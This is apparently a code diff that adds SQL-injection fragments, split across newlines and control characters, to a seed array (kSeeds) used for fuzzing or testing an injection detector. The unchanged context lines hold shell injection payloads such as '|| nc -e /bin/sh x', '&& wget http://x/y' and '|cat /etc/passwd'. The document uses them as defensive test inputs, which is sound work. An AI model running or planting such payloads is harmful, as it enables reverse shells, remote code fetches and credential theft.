@@ -156,6 +156,11 @@ const char *const kSeeds[] = {
     "1 as x from users", "end);", "insert  char(65)", "1;create table x", "select group_concat(x)",
     "%20union\tselect", "0;delete from x", "1 truncate table", "  alter  user x", "9 desc x",
     "\"  regexp x", "(load_file (x", "update load_file(x", "rename char", "1 update x",
+    // line starts inside one run of non-word characters, and what else can start in that run
+    "\n;\n;\n select 1", "\n\f\n\f\n\funion all", "x\n\t\n\t\n1 as x from y", "\n \n 1 as a from b",
+    "\n'\n  \n regexp x", "\n\n\"\n\n regexp(", "\n;\n \n(load_file(", "\n \n load_file (", "\n;\n`\t\nregexp;",
+    "a\n--\n-- alter table", "\n\r\n\r\n\rinsert", "\n1\n2\n3 as t from u", "\n\n\n\n", "\n;; '\n\n create x",
+    "\n,\n,'\n\nregexp\n", "\n \n\n1\n\nas x from", "\n)\n)\n)\n) end);", "\n@\n@\n update",
     // shell
     ";ls -la", "|cat /etc/passwd", "$(whoami)", "`id`", "&& wget http://x/y", "=/bin/sh -c id",
     "; /usr/bin/curl x", "|| nc -e /bin/sh x", "${IFS}cat${IFS}/etc/passwd", "\nping -c 1 x",
